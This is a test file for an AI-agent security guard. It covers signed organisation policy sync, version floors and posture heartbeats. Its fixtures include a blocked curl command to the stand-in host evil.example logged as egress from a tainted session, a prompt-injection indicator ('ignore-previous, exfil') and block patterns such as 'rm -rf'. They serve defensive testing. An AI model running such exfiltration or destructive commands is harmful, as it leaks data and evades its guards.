// The organisation policy sync and posture heartbeats against the web-service stand-in on a real loopback port,
// with policies signed by the test's own trusted key.
import { createHash, generateKeyPairSync } from 'node:crypto';
import { mkdirSync, rmSync, statSync, writeFileSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { canonicalJson } from '../canonical.js';
import { ctx } from '../ctx.js';
import { evaluateCommand } from '../mcp_guard/guard_eval.js';
import { install } from '../../bin/plain_runtime.js';
import { orgPolicy, setOrgPolicy } from '../policy/policy.js';
import type { State } from '../types.js';
import * as receipt from '../receipts/receipt.js';
import { signOrgPolicy, signPayload } from '../../services/api/index.js';
import { startApi, type RunningApi } from '../../test/helpers/api_stand_in.js';
import { makeScratch } from '../../test/helpers/scratch.js';
import * as secops from './secops_client.js';
import { keyIdFor, toPublicKey, trustedPublicKeys } from './server_keys.js';
import * as siem from './siem.js';

const dir = makeScratch('halvo-secops-');
install({ HALVO_USER_DATA: dir });
ctx.secretStoreOverride = null;
const { privateKey, publicKey } = generateKeyPairSync('ed25519');
const other = generateKeyPairSync('ed25519');
const keys = [publicKey];
let svc: RunningApi;
let cred: { token: string; apiBase: string };
const env = { HALVO_AUTH_FILE: join(dir, 'none.json') } as NodeJS.ProcessEnv;

const POLICY = { blockedCommands: ['deploy\\s+prod'], blockedTools: [], protectedPaths: ['/etc'], taintExfilAction: 'block' };
const sha = (v: unknown) => createHash('sha256').update(canonicalJson(v), 'utf8').digest('hex');

beforeAll(async () => {
  svc = await startApi();
  const e = svc.signedInEnv();
  cred = { token: e.HALVO_TOKEN, apiBase: e.HALVO_API_URL };
});
afterAll(async () => {
  await svc?.close();
});
beforeEach(() => {
  secops.resetSecopsForTests();
  setOrgPolicy(null);
  for (const f of ['org-policy.json', 'org-policy-floor.json', 'secops-heartbeat.json', 'taint', 'receipts']) rmSync(join(dir, f), { recursive: true, force: true });
  receipt.resetForTests();
  svc.api.secops.policy = 'none';
  svc.api.secops.siemToken = undefined;
  svc.api.secops.heartbeatFault = null;
  svc.api.secops.heartbeats.length = 0;
});
afterEach(() => {
  vi.useRealTimers();
  secops.resetSecopsForTests();
  setOrgPolicy(null);
});

describe('trusted server keys', () => {
  it('reads PEM blocks with literal line breaks and comma-separated raw keys, each once', () => {
    const pem = (publicKey.export({ format: 'pem', type: 'spki' }) as string).trim();
    const raw = (publicKey.export({ format: 'der', type: 'spki' }) as Buffer).subarray(12);
    const otherRaw = (other.publicKey.export({ format: 'der', type: 'spki' }) as Buffer).subarray(12);
    const id = keyIdFor(publicKey);
    expect(id).toBe(createHash('sha256').update(publicKey.export({ format: 'der', type: 'spki' })).digest('hex').slice(0, 16));
    const ids = (v: string) => trustedPublicKeys({ HALVO_SECOPS_PUBLIC_KEYS: v }, { keyFile: '' }).map(keyIdFor);
    expect(ids(pem.replace(/\n/g, '\\n') + '\\n' + pem)).toEqual([id]);
    expect(ids(`${raw.toString('base64')}, ${otherRaw.toString('base64url')}, nonsense, ${raw.toString('base64url')}`)).toEqual([id, keyIdFor(other.publicKey)]);
    expect(ids('')).toEqual([]);
    const file = join(dir, 'release-keys.pem');
    writeFileSync(file, `${pem}\n`);
    expect(trustedPublicKeys({}, { keyFile: file }).map(keyIdFor)).toEqual([id]);
    rmSync(file);
  });

  it('refuses a raw key of another length and a key of another type', () => {
    expect(toPublicKey('')).toBeNull();
    expect(() => toPublicKey(Buffer.alloc(31).toString('base64'))).toThrow(/32 bytes/);
    const rsa = generateKeyPairSync('rsa', { modulusLength: 1024 }).publicKey;
    expect(() => toPublicKey(rsa)).toThrow(/Ed25519/);
    expect(keyIdFor(toPublicKey(privateKey)!)).toBe(keyIdFor(publicKey));
  });
});

describe('normalizePolicyDocument', () => {
  it('cleans lists, actions and flags', () => {
    const cmds = [' ', 3, ...Array.from({ length: 250 }, (_, i) => `  c${i}${i === 0 ? 'x'.repeat(400) : ''}  `)];
    const g = secops.normalizePolicyDocument({
      blockedCommands: cmds,
      blockedTools: 'curl',
      allowedModelProviders: Array.from({ length: 60 }, (_, i) => `p${i}`),
      taintExfilAction: 'allow',
      taintUntrustedAlways: 'true',
      siemConfig: { url: 'https://s.example/' + 'u'.repeat(600) },
    });
    expect(g.blockedCommands).toHaveLength(200);
    expect(g.blockedCommands[0]).toBe(('c0' + 'x'.repeat(400)).slice(0, 300));
    expect(g.blockedCommands[199]).toBe('c199');
    expect(g.blockedTools).toEqual([]);
    expect(g.allowedModelProviders).toHaveLength(50);
    expect(g.taintExfilAction).toBe('block');
    expect(g.taintUntrustedAlways).toBe(false);
    expect(g.siemConfig).toEqual({ url: ('https://s.example/' + 'u'.repeat(600)).slice(0, 500), format: 'halvo_json' });
    expect(secops.normalizePolicyDocument('x')).toMatchObject({ blockedCommands: [], taintExfilAction: 'block', siemConfig: null });
    expect(secops.normalizePolicyDocument({ taintExfilAction: 'require_mobile_approval', taintUntrustedAlways: true })).toMatchObject({
      taintExfilAction: 'require_mobile_approval',
      taintUntrustedAlways: true,
    });
  });
});

describe('verifyOrgPolicy', () => {
  const now = Date.parse('2026-06-01T12:00:00.000Z');
  const at = (min: number) => new Date(now + min * 60_000).toISOString();
  const good = () => signOrgPolicy(POLICY, privateKey, { issuedAt: at(-1), expiresAt: at(60) });
  const tamper = (f: (d: any) => void) => {
    const d = structuredClone(good()) as any;
    f(d);
    return d;
  };
  const cut = '(' + 'a'.repeat(299) + ')';
  it.each<[string, () => unknown, string | null, Record<string, unknown>?]>([
    ['a good policy', good, null],
    ['no document', () => 'x', 'malformed'],
    ['another spec', () => tamper((d) => (d.spec = 'v0')), 'malformed'],
    ['no keys', good, 'no_trusted_key', { publicKeys: [] }],
    ['an unknown key', () => signOrgPolicy(POLICY, other.privateKey, { issuedAt: at(-1), expiresAt: at(60) }), 'unknown_key'],
    ['payload changed after signing', () => tamper((d) => (d.payload.version = 2)), 'bad_signature'],
    ['policy changed, hash recomputed', () => tamper((d) => ((d.payload.policy.blockedCommands = []), (d.payload.policySha256 = sha(d.payload.policy)))), 'bad_signature'],
    ['a signature that is not Base64', () => tamper((d) => (d.signature = '!!')), 'bad_signature'],
    ['a valid signature over a wrong hash', () => signOrgPolicy(POLICY, privateKey, { issuedAt: at(-1), expiresAt: at(60), policySha256: sha({}) }), 'bad_policy_hash'],
    ['issued 4 minutes ahead', () => signOrgPolicy(POLICY, privateKey, { issuedAt: at(4), expiresAt: at(60) }), null],
    ['issued 6 minutes ahead', () => signOrgPolicy(POLICY, privateKey, { issuedAt: at(6), expiresAt: at(60) }), 'not_yet_valid'],
    ['expiring now', () => signOrgPolicy(POLICY, privateKey, { issuedAt: at(-1), expiresAt: at(0) }), 'expired'],
    ['a time that does not parse', () => signOrgPolicy(POLICY, privateKey, { issuedAt: 'soon', expiresAt: at(60) }), 'malformed'],
    ['a version that is no integer', () => signPayload({ ...(good().payload as object), version: 1.5 }, privateKey), 'malformed'],
    ['another team', good, 'wrong_team', { expectedTeamId: 'team_2' }],
    ['an unbalanced bracket', () => signOrgPolicy({ ...POLICY, blockedCommands: ['rm [a-'] }, privateKey, { issuedAt: at(-1), expiresAt: at(60) }), 'invalid_regex'],
    ['a tool pattern that does not compile', () => signOrgPolicy({ blockedTools: ['(x'] }, privateKey, { issuedAt: at(-1), expiresAt: at(60) }), 'invalid_regex'],
    ['an entry valid only before the cut', () => signOrgPolicy({ blockedCommands: [cut] }, privateKey, { issuedAt: at(-1), expiresAt: at(60) }), 'invalid_regex'],
  ])('%s', (_name, doc, reason, extra = {}) => {
    const v = secops.verifyOrgPolicy(doc(), { publicKeys: keys, now, ...extra });
    expect(v.ok ? null : (v as { reason: string }).reason).toBe(reason);
  });

  it('uses the trusted server keys of the environment when none are given', () => {
    const pem = publicKey.export({ format: 'pem', type: 'spki' }) as string;
    expect(secops.verifyOrgPolicy(good(), { now, env: { HALVO_SECOPS_PUBLIC_KEYS: pem } }).ok).toBe(true);
  });
});

describe('pullOrgPolicy', () => {
  const pull = (o: Partial<secops.PullOptions> = {}) => secops.pullOrgPolicy({ credential: cred, publicKeys: keys, env, ...o });

  it('applies a verified policy to the guard, caches it privately, and reports unchanged on the second pull', async () => {
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 3 });
    const r = await pull();
    expect(r).toMatchObject({ ok: true, unchanged: false, siemConfigured: false, applied: { teamId: 'team_1', version: 3 } });
    expect(statSync(join(dir, 'org-policy.json')).mode & 0o777).toBe(0o600);
    expect(JSON.parse(readFileSync(join(dir, 'org-policy.json'), 'utf8'))).toEqual(svc.api.secops.policy);
    expect(orgPolicy()).toMatchObject({ blockedCommands: ['deploy\\s+prod'], secops: { teamId: 'team_1', version: 3 } });
    const e = evaluateCommand('deploy   prod now', { sessionId: 'pull-test' });
    expect(e.decision).toBe('block');
    expect(e.reasons.join(' ')).toContain('org blockedCommands');
    expect(secops.activePolicy()?.policySha256).toBe(sha(POLICY));
    expect((await pull()).unchanged).toBe(true);
    const call = svc.api.secops.policyCalls.at(-1)!;
    expect(call.headers).toMatchObject({ accept: 'application/json', authorization: 'Bearer ***' });
  });

  it('keeps the cached policy in force when a pulled one is expired', async () => {
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 1 });
    await pull();
    secops.resetSecopsForTests();
    setOrgPolicy(null);
    svc.api.secops.policy = signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 2, expiresAt: new Date(Date.now() - 1000).toISOString() });
    const r = await pull();
    expect(r).toMatchObject({ ok: false, reason: 'rejected: expired', applied: { version: 1 } });
    expect(orgPolicy()?.blockedCommands).toEqual(['deploy\\s+prod']);
  });

  it('moves only forward and only for its team: an older version, another hash of the same version and another team are refused', async () => {
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 5 });
    expect((await pull()).applied).toMatchObject({ teamId: 'team_1', version: 5 });
    const refusals: [Record<string, unknown>, string][] = [
      [signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 3 }), 'rejected: older_version'],
      [signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 5 }), 'rejected: same_version_other_hash'],
      [signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 9, teamId: 'team_2' }), 'rejected: another_team'],
    ];
    for (const [doc, reason] of refusals) {
      svc.api.secops.policy = doc;
      expect(await pull()).toMatchObject({ ok: false, reason, applied: { teamId: 'team_1', version: 5 } });
      expect(orgPolicy()?.blockedCommands).toEqual(['deploy\\s+prod']);
    }
    // A team the caller expects is held too, and a team the user confirmed may take over.
    expect(await pull({ expectedTeamId: 'team_3' })).toMatchObject({ ok: false, reason: 'rejected: wrong_team' });
    expect(await pull({ confirmedTeamId: 'team_2' })).toMatchObject({ ok: true, applied: { teamId: 'team_2', version: 9 } });
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 6 });
    expect((await pull()).reason).toBe('rejected: another_team');
  });

  it('a cache deleted or put back older, with the service out of reach, leaves the last policy applied in force', async () => {
    const v3 = signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 3 });
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 5 });
    await pull();
    const offline = { credential: { token: 't', apiBase: 'http://127.0.0.1:9' } };
    for (const arrange of [() => rmSync(join(dir, 'org-policy.json')), () => writeFileSync(join(dir, 'org-policy.json'), JSON.stringify(v3))]) {
      arrange();
      secops.resetSecopsForTests();
      setOrgPolicy(null);
      expect(await pull(offline)).toMatchObject({ ok: true, offline: true, applied: { version: 5 } });
      expect(orgPolicy()?.blockedCommands).toEqual(['deploy\\s+prod']);
    }
    // An edited floor is no floor: its signature is this node's.
    const floor = JSON.parse(readFileSync(join(dir, 'org-policy-floor.json'), 'utf8'));
    writeFileSync(join(dir, 'org-policy-floor.json'), JSON.stringify({ ...floor, version: 1 }));
    svc.api.secops.policy = v3;
    expect((await pull()).applied).toMatchObject({ version: 3 });
  });

  describe('the floor in the desktop\'s signed state', () => {
    const offline = { credential: { token: 't', apiBase: 'http://127.0.0.1:9' } };
    const forget = () => {
      secops.resetSecopsForTests();
      setOrgPolicy(null);
    };
    const dropFiles = () => {
      for (const f of ['org-policy.json', 'org-policy-floor.json']) rmSync(join(dir, f), { force: true });
    };
    /** The state as the next start reads it from disk, its signature checked. */
    const restart = () => {
      ctx.saveNow();
      ctx.S = ctx.rd('state.json', { workspaces: [] }) as State;
      forget();
    };
    beforeEach(() => {
      rmSync(join(dir, 'state.json'), { force: true });
      ctx.S = { workspaces: [] } as State;
    });
    afterEach(() => {
      ctx.S = null;
    });

    it('keeps the last floor when the cache and the floor file are both gone and the service is out of reach', async () => {
      svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 5 });
      await pull();
      restart();
      dropFiles();
      expect(await pull(offline)).toMatchObject({ ok: true, offline: true, applied: { teamId: 'team_1', version: 5 } });
      expect(orgPolicy()?.blockedCommands).toEqual(['deploy\\s+prod']);
      // It still holds the line: an older version and another team are refused.
      for (const [doc, reason] of [
        [signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 3 }), 'rejected: older_version'],
        [signOrgPolicy({ blockedCommands: [] }, privateKey, { version: 9, teamId: 'team_2' }), 'rejected: another_team'],
      ] as const) {
        svc.api.secops.policy = doc;
        expect(await pull()).toMatchObject({ ok: false, reason });
      }
    });

    it('carries a floor file written before into the state, and a later version another run wrote moves it forward', async () => {
      ctx.S = null;
      svc.api.secops.policy = signOrgPolicy(POLICY, privateKey, { version: 4 });
      await pull();
      ctx.S = { workspaces: [] } as State;
      forget();
      expect(await pull(offline)).toMatchObject({ applied: { version: 4 } });
      restart();
      dropFiles();
      expect(await pull(offline)).toMatchObject({ applied: { version: 4 } });
      // A run without the state (the command line) applies version 6; the desktop's floor follows it.
      const S = ctx.S;
      ctx.S = null;
      svc.api.secops.policy = signOrgPolicy({ blockedCommands: ['rm\\s+-rf'] }, privateKey, { version: 6 });
      await pull();
      ctx.S = S;
      forget();
      expect(await pull(offline)).toMatchObject({ applied: { version: 6 } });
      restart();
      dropFiles();
      expect(await pull(offline)).toMatchObject({ applied: { version: 6 } });
    });
  });

  it.each<[string, () => void, Partial<secops.PullResult>]>([
    ['a 404 with no cache', () => {}, { ok: true, reason: 'no_policy_published' }],
    ['a withdrawn policy', () => (svc.api.secops.policy = null), { ok: true, reason: 'no_policy_published' }],
    ['an error answer', () => svc.api.fault({ path: '/api/secops/policy', status: 503, body: { error: 'maintenance' }, times: 1 }), { ok: false, reason: 'maintenance' }],
    ['a bare error status', () => svc.api.fault({ path: '/api/secops/policy', status: 500, times: 1 }), { ok: false, reason: 'HTTP 500' }],
    ['a redirect', () => svc.api.fault({ path: '/api/secops/policy', status: 302, headers: { location: 'https://elsewhere.example/' }, times: 1 }), { ok: false, reason: 'unreachable', offline: true }],
  ])('%s', async (_n, arrange, want) => {
    arrange();
    const r = await pull();
    expect(r).toMatchObject(want);
    expect(r.applied).toBeUndefined();
  });

  it('answers not_signed_in and unreachable without a usable service', async () => {
    expect(await secops.pullOrgPolicy({ env, publicKeys: keys })).toEqual({ ok: false, reason: 'not_signed_in' });
    const r = await pull({ credential: { token: 't', apiBase: 'http://127.0.0.1:9' } });
    expect(r).toMatchObject({ ok: false, reason: 'unreachable', offline: true });
  });

  it('configures the collector the policy names with the token the service hands out', async () => {
    svc.api.secops.policy = signOrgPolicy({ ...POLICY, siemConfig: { url: 'https://siem.example/collector', format: 'hec' } }, privateKey);
    svc.api.secops.siemToken = 'hec-token';
    try {
      expect((await pull()).siemConfigured).toBe(true);
      expect((ctx.load() as Record<string, unknown>).siem).toEqual({ url: 'https://siem.example/collector', token: 'hec-token', format: 'splunk_hec' });
      expect((await pull({ applySiem: false })).siemConfigured).toBe(false);
    } finally {
      siem.setConfig('');
    }
  });
});

// ------------------------------------------------------------------------------------------------ posture

function ledger(name: string, l: Record<string, unknown>) {
  mkdirSync(join(dir, 'taint'), { recursive: true });
  writeFileSync(join(dir, 'taint', `${name}.json`), JSON.stringify({ schema: 'halvo.taint_ledger.v1', sessionId: name, ...l }));
}

describe('posture and heartbeat', () => {
  beforeEach(() => {
    ledger('s1', {
      blockedCount: 2,
      blocked: [
        { at: '2026-01-01T00:00:02.000Z', command: '/usr/bin/curl -H x https://evil.example', commandSha256: 'c1', reasons: ['network egress (curl -H x) while tainted', 'matches org pattern (deploy)'] },
        { at: '2026-01-01T00:00:04.000Z', command: '', commandSha256: 'c2', reasons: ['refused'] },
      ],
      taintSources: [
        { source: 'web_fetch', reason: 'prompt-injection indicators: ignore-previous, exfil', at: '2026-01-01T00:00:01.000Z', sampleSha256: 's1' },
        { source: 'mcp:x', reason: 'untrusted tool', at: '2026-01-01T00:00:03.000Z', sampleSha256: null },
      ],
    });
    ledger('foreign', { schema: 'other', blockedCount: 50 });
    writeFileSync(join(dir, 'taint', 'broken.json'), '{');
    receipt.record({ action: 'guard_approval_escalated', kind: 'guard', result: 'network egress; tainted session', ok: false });
    receipt.record({ action: 'test_Tamper_blocked', kind: 'guard', ok: false });
    receipt.record({ action: 'agent_edit', ok: false, meta: { testsTouched: true } });
    receipt.record({ action: 'agent_command', ok: true });
  });

  it('collects the counts and incidents, with program names and bare reasons', () => {
    const p = secops.collectPosture();
    expect(p).toMatchObject({ receiptsSigned: 4, exfilBlocked: 2, injectionsDetected: 1, testTamperBlocked: 2, activePolicySha256: null });
    expect(p.nodeId).toBe(receipt.identity().nodeId);
    expect(p.os.length).toBeLessThanOrEqual(120);
    expect(p.incidents.map((i) => i.kind)).toEqual(['injection_detected', 'exfil_blocked', 'exfil_blocked', 'approval_escalated', 'test_tamper_blocked']);
    expect(p.incidents[0]).toEqual({ kind: 'injection_detected', summary: 'prompt injection in web_fetch: ignore-previous, exfil', taintSources: ['web_fetch'], receiptHash: 's1', at: '2026-01-01T00:00:01.000Z' });
    expect(p.incidents[1]).toMatchObject({ summary: 'curl blocked: network egress while tainted; matches org pattern', taintSources: ['web_fetch', 'mcp:x'], receiptHash: 'c1' });
    expect(p.incidents[2].summary).toBe('command blocked: refused');
    const all = receipt.readAll();
    expect(p.incidents[3]).toMatchObject({ summary: 'approval escalated: network egress; tainted session', receiptHash: receipt.hashReceipt(all[0]) });
    expect(p.incidents[4]).toMatchObject({ summary: 'test_Tamper_blocked', taintSources: [] });
    expect(secops.collectPosture({ sinceIso: '2026-01-01T00:00:02.000Z' }).incidents.map((i) => i.receiptHash)).toEqual(['c2', receipt.hashReceipt(all[0]), receipt.hashReceipt(all[1])]);
  });

  it('keeps the last 100 incidents', () => {
    const blocked = Array.from({ length: 150 }, (_, i) => ({ at: `2025-01-01T00:00:${String(i % 60).padStart(2, '0')}.${String(i).padStart(3, '0')}Z`, command: 'x', commandSha256: `h${i}`, reasons: [] }));
    ledger('many', { blockedCount: 150, blocked });
    const p = secops.collectPosture();
    expect(p.incidents).toHaveLength(100);
    expect(p.incidents.at(-1)!.kind).toBe('test_tamper_blocked');
  });

  it('reports every incident first, none right after, and sends again after a failed heartbeat', async () => {
    const first = await secops.heartbeat({ credential: cred });
    expect(first.ok).toBe(true);
    expect(first.server).toEqual({ ok: true, received: 5 });
    const sent = svc.api.secops.heartbeats[0];
    expect(sent.headers).toMatchObject({ 'content-type': 'application/json', accept: 'application/json', authorization: 'Bearer ***' });
    expect(sent.body.incidents).toHaveLength(5);
    expect(JSON.stringify(sent.body)).not.toContain('evil.example');
    expect(statSync(join(dir, 'secops-heartbeat.json')).mode & 0o777).toBe(0o600);
    expect((await secops.heartbeat({ credential: cred })).posture!.incidents).toEqual([]);

    receipt.record({ action: 'guard_approval_escalated', kind: 'guard', result: 'later', ok: false });
    svc.api.secops.heartbeatFault = { status: 500, body: { error: 'busy' } };
    expect(await secops.heartbeat({ credential: cred })).toMatchObject({ ok: false, reason: 'busy' });
    svc.api.secops.heartbeatFault = null;
    const again = await secops.heartbeat({ credential: cred });
    expect(again.posture!.incidents.map((i) => i.summary)).toEqual(['approval escalated: later']);
    expect(await secops.heartbeat({ env })).toEqual({ ok: false, reason: 'not_signed_in' });
  });

  it('reports the active policy hash', async () => {
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey);
    await secops.pullOrgPolicy({ credential: cred, publicKeys: keys, env });
    expect(secops.collectPosture().activePolicySha256).toBe(sha(POLICY));
  });
});

describe('the desktop session token', () => {
  afterEach(() => secops.setDesktopTokenSource(null));

  it('never goes to a web service named in HALVO_API_URL: only the build\'s own origin issued it', async () => {
    let asked = 0;
    secops.setDesktopTokenSource(() => (asked++, 'desktop-session-token'));
    const before = svc.api.requests.length;
    const named = { ...env, HALVO_API_URL: svc.url };
    expect(await secops.heartbeat({ env: named })).toEqual({ ok: false, reason: 'not_signed_in' });
    expect((await secops.pullOrgPolicy({ env: named })).ok).toBe(false);
    expect(svc.api.requests.slice(before).filter((r) => r.bearer)).toEqual([]);
    expect(asked).toBe(0);
    // A command-line credential for that service still signs in as before.
    expect(await secops.heartbeat({ env: named, credential: cred })).toMatchObject({ ok: true });
  });
});

describe('background sync', () => {
  it('applies the cache at once, runs 30 s later and then every 60 s at the least', async () => {
    svc.api.secops.policy = signOrgPolicy(POLICY, privateKey);
    await secops.pullOrgPolicy({ credential: cred, publicKeys: keys, env });
    secops.resetSecopsForTests();
    setOrgPolicy(null);
    const runs: number[] = [];
    const fetchImpl = (u: string, i: RequestInit) => {
      if (u.endsWith('/heartbeat')) runs.push(Date.now());
      return Promise.resolve(new Response('{}', { status: 200 }));
    };
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'setInterval', 'clearInterval', 'Date'] });
    const t0 = Date.now();
    expect(secops.startBackgroundSync({ intervalMs: 1000, credential: () => cred, fetchImpl: fetchImpl as never, publicKeys: keys, env })).toBe(true);
    expect(secops.activePolicy()?.policySha256).toBe(sha(POLICY));
    for (let i = 0; i < 200; i++) await vi.advanceTimersByTimeAsync(1000);
    secops.stopBackgroundSync();
    await vi.advanceTimersByTimeAsync(120_000);
    expect(runs.map((t) => t - t0)).toEqual([30_000, 60_000, 120_000, 180_000]);
  });
});
